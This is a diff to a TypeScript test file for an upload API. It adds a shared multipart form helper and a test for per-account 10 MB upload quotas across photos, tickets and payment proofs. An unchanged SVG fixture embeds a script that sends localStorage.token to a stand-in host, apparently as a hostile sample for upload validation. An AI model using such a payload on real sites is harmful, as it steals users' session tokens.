@@ -1,6 +1,6 @@
 import { field, testServer, type TestServer } from '../test/helpers';
-import { DEMO_USER } from './seed';
-import { MAX_PICTURE_BYTES, NO_ROOM, UPLOADS_CAP_BYTES } from './uploads';
+import { DEMO_USER, NEW_USER } from './seed';
+import { ACCOUNT_FULL, ACCOUNT_UPLOADS_BYTES, MAX_PICTURE_BYTES, NO_ROOM, UPLOADS_CAP_BYTES } from './uploads';
 
 const PNG = Buffer.from('89504e470d0a1a0a0000000d4948445200000001', 'hex');
 const JPEG = Buffer.from('ffd8ffe000104a46494600010100000100010000', 'hex');
@@ -9,18 +9,25 @@ const SVG = Buffer.from(
   '<svg xmlns="http://www.w3.org/2000/svg"><script>fetch("//x.example/?t="+localStorage.token)</script></svg>',
 );
 
-function photoForm(data: Buffer, filename: string, type: string) {
+/** A multipart form: text fields, then one file part. */
+function form(fields: Record<string, string>, file: { name: string; data: Buffer; filename: string; type: string }) {
   const boundary = 'limite123';
   const payload = Buffer.concat([
-    Buffer.from(
-      `--${boundary}\r\nContent-Disposition: form-data; name="profileImage"; filename="${filename}"\r\n` +
-        `Content-Type: ${type}\r\n\r\n`,
+    ...Object.entries(fields).map(([name, value]) =>
+      Buffer.from(`--${boundary}\r\nContent-Disposition: form-data; name="${name}"\r\n\r\n${value}\r\n`),
     ),
-    data,
+    Buffer.from(
+      `--${boundary}\r\nContent-Disposition: form-data; name="${file.name}"; filename="${file.filename}"\r\n` +
+        `Content-Type: ${file.type}\r\n\r\n`,
+    ),
+    file.data,
     Buffer.from(`\r\n--${boundary}--\r\n`),
   ]);
   return { payload, headers: { 'content-type': `multipart/form-data; boundary=${boundary}` } };
 }
+
+const photoForm = (data: Buffer, filename: string, type: string) =>
+  form({}, { name: 'profileImage', data, filename, type });
 
 const upload = (server: TestServer, token: string, data: Buffer, filename = 'yo.png', type = 'image/png') =>
   server.call('PUT', '/api/auth/update-profile-image', { token, ...photoForm(data, filename, type) });
@@ -88,6 +95,35 @@ describe('profile photo uploads', () => {
 
     expect((await server.call('DELETE', '/api/clients', { token })).status).toBe(200);
     expect((await server.call('GET', second)).status).toBe(404);
+  });
+
+  it("gives each account its own 10 MB for its photo, tickets and payment proofs, refusing only that account's uploads", async () => {
+    const server = await testServer();
+    const demo = await server.signIn(DEMO_USER.email, DEMO_USER.password);
+    const big = Buffer.concat([PNG, Buffer.alloc(MAX_PICTURE_BYTES - PNG.length - 1024)]);
+    const file = (name: string, data: Buffer) => ({ name, data, filename: 'foto.png', type: 'image/png' });
+    const ticket = (token: string, data: Buffer) =>
+      server.call('POST', '/api/tickets', {
+        token,
+        ...form({ subject: 'Pedido', message: 'No llegó' }, file('photo', data)),
+      });
+    const pending = await server.call('GET', '/api/orders/pendient/payments', { token: demo });
+    const transfer = field<{ _id: string; type: number }[]>(pending.body, 'orders').find((order) => order.type === 2);
+    const proof = (data: Buffer) =>
+      server.call('POST', `/api/payments/${transfer?._id ?? ''}`, {
+        token: demo,
+        ...form({ amount: '1', reference: '889123' }, file('image', data)),
+      });
+
+    expect([(await ticket(demo, big)).status, (await proof(big)).status]).toEqual([201, 201]);
+    const room = ACCOUNT_UPLOADS_BYTES - 2 * big.length;
+    const over = Buffer.concat([PNG, Buffer.alloc(room)]);
+    const refused = [await upload(server, demo, over), await ticket(demo, over), await proof(over)];
+    expect(refused.map((reply) => [reply.status, reply.body])).toEqual(Array(3).fill([507, { message: ACCOUNT_FULL }]));
+    // What is left of the share still takes a smaller picture; another account has its own share.
+    expect((await upload(server, demo, Buffer.concat([PNG, Buffer.alloc(room - PNG.length)]))).status).toBe(200);
+    const other = await server.signIn(NEW_USER.email, NEW_USER.password);
+    expect([(await upload(server, other, big)).status, (await ticket(other, big)).status]).toEqual([200, 201]);
   });
 
   it('refuses new uploads in Spanish once they would hold more than 40 MB, and takes them again once room is freed', async () => {
